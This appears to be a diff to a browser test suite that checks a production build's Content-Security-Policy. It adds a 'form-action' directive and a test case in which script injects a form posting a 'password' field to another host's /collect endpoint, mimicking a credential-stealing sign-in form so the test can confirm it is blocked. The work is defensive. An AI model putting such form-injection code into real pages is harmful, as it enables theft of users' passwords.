@@ -111,6 +111,7 @@ test.describe('the production build', () => {
       'object-src': ["'none'"],
       'base-uri': ["'self'"],
       'frame-src': ["'none'"],
+      'form-action': ["'self'"],
     });
     // a <meta> policy governs only what comes after it
     const metaAt = html.indexOf('http-equiv="Content-Security-Policy"');
@@ -266,6 +267,21 @@ test.describe('the production build', () => {
           const frame = document.createElement('iframe');
           frame.src = 'https://www.kiv.example.org/join';
           document.body.append(frame);
+        },
+      ],
+      [
+        'a form sent to another host (what an injected sign-in form would do)',
+        'form-action',
+        (url) => {
+          const form = document.createElement('form');
+          form.method = 'post';
+          form.action = `${url}/collect`;
+          const field = document.createElement('input');
+          field.name = 'password';
+          field.value = 'typed';
+          form.append(field);
+          document.body.append(form);
+          form.submit();
         },
       ],
       ['a beacon', 'connect-src', (url) => navigator.sendBeacon(`${url}/beacon`, 'x')],
